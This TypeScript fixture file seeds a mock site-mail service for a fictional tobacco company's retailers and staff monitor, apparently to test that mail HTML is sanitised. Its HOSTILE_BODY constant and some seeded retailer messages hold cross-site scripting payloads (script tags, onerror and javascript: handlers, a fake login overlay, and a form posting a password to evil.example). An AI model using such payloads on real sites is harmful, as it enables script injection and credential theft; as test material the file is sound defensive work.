// Site mail of the dynamic web service and the staff monitor: the organisation tree, the
// retailers that write mail (the sign-in customers and a few more), the staff accounts of
// the monitor with their organisation scope, the compose lists, and the seeded mail.
import { COMPANY, CUSTOMERS } from './seed.ts';

export interface OrgNode {
  id: string;
  name: string;
  kind: 'company' | 'centre' | 'dept' | 'manager';
  parent?: string;
}

export const ORG_TREE: OrgNode[] = [
  { id: COMPANY.ORG_CODE, name: '青岚市烟草公司', kind: 'company' },
  { id: '1145010101', name: '南湖营销中心', kind: 'centre', parent: COMPANY.ORG_CODE },
  { id: '1145010102', name: '北城营销中心', kind: 'centre', parent: COMPANY.ORG_CODE },
  { id: '114501010101', name: '湖滨营销部', kind: 'dept', parent: '1145010101' },
  { id: '114501010102', name: '西区营销部', kind: 'dept', parent: '1145010101' },
  { id: '114501010201', name: '东街营销部', kind: 'dept', parent: '1145010102' },
  { id: '114501010202', name: '城北营销部', kind: 'dept', parent: '1145010102' },
  { id: 'SM0001', name: '李建国', kind: 'manager', parent: '114501010101' },
  { id: 'SM0003', name: '赵敏', kind: 'manager', parent: '114501010101' },
  { id: 'SM0004', name: '孙强', kind: 'manager', parent: '114501010102' },
  { id: 'SM0002', name: '王海燕', kind: 'manager', parent: '114501010201' },
  { id: 'SM0005', name: '周婷', kind: 'manager', parent: '114501010202' },
];

/** Retailers that write mail: customer code, name and customer manager. */
export interface MailRetailer {
  code: string;
  name: string;
  manager: string;
}

export const MAIL_RETAILERS: MailRetailer[] = [
  ...CUSTOMERS.map((c) => ({ code: c.CUST_CODE, name: c.CUST_NAME, manager: c.SLSMAN_CODE })),
  { code: '450101100011', name: '湖滨烟酒店', manager: 'SM0003' },
  { code: '450101100012', name: '西区副食店', manager: 'SM0004' },
  { code: '450101100013', name: '城北超市', manager: 'SM0005' },
  { code: '450101100014', name: '东街便民店', manager: 'SM0002' },
];

/** Staff accounts of the monitor: `refId` is the organisation node they oversee. */
export interface MonitorStaff {
  userId: string;
  name: string;
  refId: string;
  userType: string;
}

export const MONITOR_STAFF: MonitorStaff[] = [
  { userId: 'UMON0001', name: '公司留言督查', refId: COMPANY.ORG_CODE, userType: '3000' },
  { userId: 'UMON0002', name: '北城中心督查', refId: '1145010102', userType: '3100' },
];

/** Compose: the types offered. */
export const MAIL_TYPE_LIST = [
  { mailType: '11', typeName: '建议' },
  { mailType: '13', typeName: '投诉' },
  { mailType: '14', typeName: '留言' },
  { mailType: '16', typeName: '咨询' },
  { mailType: '99', typeName: '其他' },
];

/** Compose: receivers by type (the retailer's own customer manager is added by the client). */
export const MAIL_RECEIVERS = [
  { mailtype: '11', refid: COMPANY.ORG_CODE, refname: '青岚烟草公司' },
  { mailtype: '11', refid: 'YX01', refname: '市场营销科' },
  { mailtype: '13', refid: 'ZM01', refname: '专卖管理科' },
  { mailtype: '13', refid: 'JC01', refname: '纪检监察室' },
  { mailtype: '14', refid: COMPANY.ORG_CODE, refname: '青岚烟草公司' },
  { mailtype: '16', refid: 'KF01', refname: '客户服务中心' },
];

/** Senders of the company's mail to retailers. */
const OFFICES = [
  { id: 'YX01', name: '市场营销科' },
  { id: 'ZM01', name: '专卖管理科' },
  { id: 'KF01', name: '客户服务中心' },
];

export interface MailRecord {
  mailId: string;
  mailTitle: string;
  mailType: string;
  sendUserId: string;
  sendUserName: string;
  /** yyyyMMddHHmmss */
  sendTime: string;
  mailContent: string;
  receivers: { id: string; name: string }[];
  /** the answered mail, for replies */
  refMailCode?: string;
}

export const FORMATTED_BODY =
  '<p><b>本周订货提醒</b>：<span style="color:#d4380d">新品已上架</span>，<i>请及时订货</i>。<br>第二行：货款请于周四前备足。</p>' +
  '<ul><li>第一条：按时订货</li><li>第二条：诚信经营</li></ul>' +
  '<p><img src="http://127.0.0.1:8700/upload/home/banner-1.svg" alt="订货会海报" width="300"></p>' +
  '<p><a href="http://127.0.0.1:8700/web/promo.html">查看活动详情</a></p>';

export const HOSTILE_BODY =
  '<p id="hostileText">账户安全通知<strong>请勿泄露密码</strong></p>' +
  '<script>window.__pwned = "script"</script>' +
  '<img src="x" onerror="window.__pwned = \'onerror\'">' +
  '<a href="javascript:window.__pwned=\'link\'">点此领取</a>' +
  '<iframe src="javascript:window.__pwned=\'frame\'"></iframe>' +
  '<svg><animate onbegin="window.__pwned=\'svg\'" attributeName="x"/></svg>' +
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:url(javascript:1);color:#c00">假冒登录框</div>' +
  '<form action="http://evil.example/steal"><input name="pwd" placeholder="请输入密码"></form>' +
  '<p onclick="window.__pwned=\'click\'">结束</p>';

function pad(n: number): string {
  return String(n).padStart(2, '0');
}

/** yyyyMMddHHmmss of now moved back by days and minutes. */
export function stamp(now: Date, daysBack: number, minutesBack = 0): string {
  const d = new Date(now.getTime() - daysBack * 86400000 - minutesBack * 60000);
  return `${d.getFullYear()}${pad(d.getMonth() + 1)}${pad(d.getDate())}${pad(d.getHours())}${pad(d.getMinutes())}${pad(d.getSeconds())}`;
}

const IN_TYPES = ['10', '11', '14', '16', '21', '22', '99', '13', '15', '17'];
const OUT_TYPES = ['11', '13', '14', '16', '99', '12'];

/** The seeded mail, newest first within each group. */
export function seedMail(now = new Date()): MailRecord[] {
  const me = CUSTOMERS[0];
  const out: MailRecord[] = [];
  let n = 0;
  const id = () => 'M' + String(++n).padStart(5, '0');
  // in-box of the first customer: 23 mails
  out.push({
    mailId: id(),
    mailTitle: '本周订货提醒',
    mailType: '10',
    sendUserId: 'YX01',
    sendUserName: '市场营销科',
    sendTime: stamp(now, 0, 30),
    mailContent: FORMATTED_BODY,
    receivers: [{ id: me.CUST_CODE, name: me.CUST_NAME }],
  });
  out.push({
    mailId: id(),
    mailTitle: '<b>账户</b>安全通知',
    mailType: '15',
    sendUserId: 'ZM01',
    sendUserName: '专卖管理科',
    sendTime: stamp(now, 0, 90),
    mailContent: HOSTILE_BODY,
    receivers: [{ id: me.CUST_CODE, name: me.CUST_NAME }],
  });
  out.push({
    mailId: id(),
    mailTitle: '意见征集结果',
    mailType: '12',
    sendUserId: 'KF01',
    sendUserName: '客户服务中心',
    sendTime: stamp(now, 1, 0),
    mailContent: '<p>感谢您的意见。</p>',
    receivers: [{ id: me.CUST_CODE, name: me.CUST_NAME }],
  });
  for (let i = 0; i < 20; i++) {
    const office = OFFICES[i % OFFICES.length];
    out.push({
      mailId: id(),
      mailTitle: `通知第${i + 1}号`,
      mailType: IN_TYPES[i % IN_TYPES.length],
      sendUserId: office.id,
      sendUserName: office.name,
      sendTime: stamp(now, 2 + i, 0),
      mailContent: `<p>第${i + 1}号通知正文。</p>`,
      receivers: [{ id: me.CUST_CODE, name: me.CUST_NAME }],
    });
  }
  // out-box of the first customer: 25 mails
  for (let i = 0; i < 25; i++) {
    const rec = MAIL_RECEIVERS[i % MAIL_RECEIVERS.length];
    out.push({
      mailId: id(),
      mailTitle: `我的来信${i + 1}`,
      mailType: OUT_TYPES[i % OUT_TYPES.length],
      sendUserId: me.CUST_CODE,
      sendUserName: me.CUST_NAME,
      sendTime: stamp(now, 1 + i * 3, 10),
      mailContent: `<p>来信${i + 1}：关于供货的${i % 2 ? '建议' : '问题'}。</p>`,
      receivers: [{ id: rec.refid, name: rec.refname }],
    });
  }
  // other retailers' messages to the company: a fixed set of senders, so accounts added to
  // the seed later do not move mail between retailers
  const senders = ['450101100002', '450101100003', '450101100004', '450101100011', '450101100012', '450101100013', '450101100014'];
  const others = senders.map((code) => MAIL_RETAILERS.find((r) => r.code === code)!);
  for (let i = 0; i < 12; i++) {
    const r = others[i % others.length];
    out.push({
      mailId: id(),
      mailTitle: `${r.name}的来信${i + 1}`,
      mailType: OUT_TYPES[(i + 2) % OUT_TYPES.length],
      sendUserId: r.code,
      sendUserName: r.name,
      sendTime: stamp(now, 2 + i * 5, 20),
      mailContent: `<p>${r.name}：来信内容${i + 1}。</p><script>window.__pwned = "monitor"</script><img src="x" onerror="window.__pwned='monitor-img'">`,
      receivers: [{ id: COMPANY.ORG_CODE, name: '青岚烟草公司' }],
    });
  }
  // one message older than the monitor's 90 days
  out.push({
    mailId: id(),
    mailTitle: '半年前的来信',
    mailType: '13',
    sendUserId: others[3].code,
    sendUserName: others[3].name,
    sendTime: stamp(now, 180, 0),
    mailContent: '<p>旧信。</p>',
    receivers: [{ id: COMPANY.ORG_CODE, name: '青岚烟草公司' }],
  });
  // an answer from the company to one of the first customer's letters
  const answered = out.find((m) => m.sendUserId === me.CUST_CODE && m.mailTitle === '我的来信2');
  if (answered) {
    out.push({
      mailId: id(),
      mailTitle: '回复：我的来信2',
      mailType: answered.mailType,
      sendUserId: 'KF01',
      sendUserName: '客户服务中心',
      sendTime: stamp(now, 3, 0),
      mailContent: '<p>已收到您的来信，正在处理。</p>',
      receivers: [{ id: me.CUST_CODE, name: me.CUST_NAME }],
      refMailCode: answered.mailId,
    });
  }
  return out;
}
